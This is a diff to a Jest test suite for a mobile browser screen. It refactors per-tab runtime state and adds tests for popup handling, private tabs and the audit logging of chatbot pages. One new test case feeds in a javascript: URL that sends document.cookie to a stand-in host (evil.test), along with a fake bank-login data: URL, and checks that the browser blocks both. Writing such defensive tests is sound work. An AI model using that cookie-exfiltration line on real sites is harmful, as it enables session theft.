@@ -84,7 +84,7 @@ describe('BrowserScreen', () => {
       root = await renderBrowser();
       const { tabs } = root;
       const web = webViewOf(tabs, 0);
-      const pull = screenState().getRefreshController(tabs.tabs[0]!.id);
+      const pull = screenState().runtimeOf(tabs.tabs[0]!.id).refreshController;
       act(() => pull.refresh());
       web.raise('onLoadStart', { url: 'https://a.test/' });
       expect(tabs.tabs[0]).toMatchObject({ url: 'https://a.test/', isLoading: true });
@@ -122,11 +122,8 @@ describe('BrowserScreen', () => {
         isLoading: false,
         progress: 1,
       });
-      const id = tabs.tabs[0]!.id;
-      expect([screenState().canGoBackMap.get(id), screenState().canGoForwardMap.get(id)]).toEqual([
-        true,
-        false,
-      ]);
+      const runtime = screenState().runtimes.get(tabs.tabs[0]!.id)!;
+      expect([runtime.canGoBack, runtime.canGoForward]).toEqual([true, false]);
     });
 
     it.each([
@@ -162,12 +159,11 @@ describe('BrowserScreen', () => {
     it('ignores load errors of frames', async () => {
       root = await renderBrowser();
       const { tabs } = root;
-      const events = screenState().eventsFor(tabs.tabs[0]!.id);
-      const controller = screenState().controllers.get(tabs.tabs[0]!.id)!;
-      const loadData = jest.spyOn(controller, 'loadData');
+      const { events, controller } = screenState().runtimes.get(tabs.tabs[0]!.id)!;
+      const loadData = jest.spyOn(controller!, 'loadData');
       act(() => {
-        events.onLoadError({ url: 'https://ads.test/', isForMainFrame: false }, 'x', controller);
-        events.onHttpError({ url: 'https://ads.test/', isForMainFrame: false }, 500, controller);
+        events.onLoadError({ url: 'https://ads.test/', isForMainFrame: false }, 'x', controller!);
+        events.onHttpError({ url: 'https://ads.test/', isForMainFrame: false }, 500, controller!);
       });
       expect(loadData).not.toHaveBeenCalled();
       expect(tabs.tabs[0]!.progress).toBe(0);
@@ -219,7 +215,31 @@ describe('BrowserScreen', () => {
     expect(webViewOf(tabs, 1).loads).toEqual([{ uri: 'https://popup.test/' }]);
   });
 
-  it('keeps a closed tab’s entries until onTabClosed, which forgets only that tab', async () => {
+  it.each([
+    ['mailto:a@example.com?subject=hi', 1, [['mailto:a@example.com?subject=hi']], 0],
+    ['javascript:fetch("https://evil.test/?c="+document.cookie)', 1, [], 1],
+    ['data:text/html,<h1>Bank login</h1>', 1, [], 1],
+    ['about:blank', 2, [], 0],
+  ])(
+    'answers a window request for %j with %d tab(s), these launches and %d debug line(s)',
+    async (url, tabCount, launches, debugLines) => {
+      const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+      const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
+      root = await renderBrowser();
+      const { tabs } = root;
+      webViewOf(tabs, 0).raise('onOpenWindow', { targetUrl: url });
+      await settle();
+      expect(tabs.tabCount).toBe(tabCount);
+      expect(open.mock.calls).toEqual(launches);
+      expect(warn).toHaveBeenCalledTimes(debugLines);
+      const logged = warn.mock.calls.flat().join('\n');
+      expect(logged).not.toContain(url.slice(url.indexOf(':')));
+      open.mockRestore();
+      warn.mockRestore();
+    },
+  );
+
+  it('forgets a tab’s runtime as soon as the tab service closes it, and only that one', async () => {
     root = await renderBrowser();
     const { tabs } = root;
     act(() => tabs.addTab({ url: 'https://b.test/' }));
@@ -227,18 +247,10 @@ describe('BrowserScreen', () => {
     webViewOf(tabs, 1).finishLoad('https://b.test/', { canGoBack: true });
     await settle();
     const state = screenState();
-    state.getRefreshController(b!);
+    expect(state.runtimes.get(b!)!.canGoBack).toBe(true);
 
     act(() => tabs.closeTab(1));
-    expect(state.controllers.has(b!)).toBe(true);
-    state.onTabClosed(b!);
-    expect([
-      state.controllers.has(b!),
-      state.canGoBackMap.has(b!),
-      state.canGoForwardMap.has(b!),
-      state.refreshControllers.has(b!),
-    ]).toEqual([false, false, false, false]);
-    expect(state.controllers.has(a!)).toBe(true);
+    expect([...state.runtimes.keys()]).toEqual([a]);
     expect(state.canGoBack).toBe(false);
   });
 
@@ -250,9 +262,8 @@ describe('BrowserScreen', () => {
     webViewOf(tabs, 1).finishLoad('https://b.test/', { canGoBack: true });
     const state = screenState();
     act(() => tabs.closeTab(1));
-    state.onTabClosed(b);
     await settle();
-    expect([state.canGoBackMap.has(b), state.canGoForwardMap.has(b)]).toEqual([false, false]);
+    expect(state.runtimes.has(b)).toBe(false);
   });
 
   it('stores updateNavState’s answers under the tab that was active when it started', async () => {
@@ -267,8 +278,8 @@ describe('BrowserScreen', () => {
       tabs.addTab();
     });
     await act(() => done);
-    expect(state.canGoBackMap.get(first)).toBe(true);
-    expect(state.canGoBackMap.has(tabs.activeTab!.id)).toBe(false);
+    expect(state.runtimes.get(first)!.canGoBack).toBe(true);
+    expect(state.runtimes.get(tabs.activeTab!.id)?.canGoBack ?? false).toBe(false);
   });
 
   it('creates a web view whose renderer died again, from its tab’s current address', async () => {
@@ -277,12 +288,12 @@ describe('BrowserScreen', () => {
     const web = webViewOf(tabs, 0);
     web.finishLoad('https://a.test/deep');
     await settle();
-    const before = screenState().controllers.get(tabs.tabs[0]!.id);
+    const before = screenState().runtimes.get(tabs.tabs[0]!.id)!.controller;
     web.raise('onRenderProcessGone', { didCrash: true });
     const reborn = webViewOf(tabs, 0);
     expect(reborn).not.toBe(web);
     expect(reborn.loads).toEqual([{ uri: 'https://a.test/deep' }]);
-    expect(screenState().controllers.get(tabs.tabs[0]!.id)).not.toBe(before);
+    expect(screenState().runtimes.get(tabs.tabs[0]!.id)!.controller).not.toBe(before);
   });
 
   describe('navigateTo', () => {
@@ -334,9 +345,38 @@ describe('BrowserScreen', () => {
 
       const log = jest.spyOn(view.registry.get(AuditLogService), 'logInteraction');
       fakeWebView(start).raise('onMessage', {
-        data: envelopeFor(start, JSON.stringify({ platform: 'chatgpt', url: 'https://x.test/' })),
+        data: envelopeFor(
+          start,
+          JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/' }),
+        ),
+        url: 'https://chatgpt.com/c/1',
       });
       expect(log).toHaveBeenCalledTimes(1);
+    });
+
+    it('records a private tab’s reports as private, and keeps the windows it opens private', async () => {
+      root = await renderBrowser();
+      const { tabs, registry } = root;
+      act(() => tabs.addTab({ url: 'https://chat.test/', isPrivate: true }));
+      await settle();
+      expect(root.getByLabelText('Private tab')).toBeTruthy();
+      const log = jest.spyOn(registry.get(AuditLogService), 'logInteraction');
+      const ids = tabs.tabs.map((tab) => `webview_${tab.id}`);
+      for (const id of ids) {
+        fakeWebView(id).raise('onMessage', {
+          url: 'https://chatgpt.com/',
+          data: envelopeFor(
+            id,
+            JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/', isPrivate: true }),
+          ),
+        });
+      }
+      expect(log.mock.calls.map(([record]) => record.isPrivate)).toEqual([false, true]);
+
+      fakeWebView(ids[1]!).raise('onOpenWindow', { targetUrl: 'https://popup.test/' });
+      expect(tabs.tabs.map((tab) => tab.isPrivate)).toEqual([false, true, true]);
+      act(() => tabs.switchTab(0));
+      expect(root.queryByLabelText('Private tab')).toBeNull();
     });
 
     it('while monitoring is off gives no tab the script and records nothing', async () => {
@@ -351,7 +391,11 @@ describe('BrowserScreen', () => {
 
       const log = jest.spyOn(registry.get(AuditLogService), 'logInteraction');
       fakeWebView(tabIds[1]!).raise('onMessage', {
-        data: envelopeFor(tabIds[1]!, JSON.stringify({ platform: 'chatgpt' })),
+        data: envelopeFor(
+          tabIds[1]!,
+          JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/' }),
+        ),
+        url: 'https://chatgpt.com/',
       });
       expect(log).not.toHaveBeenCalled();
 
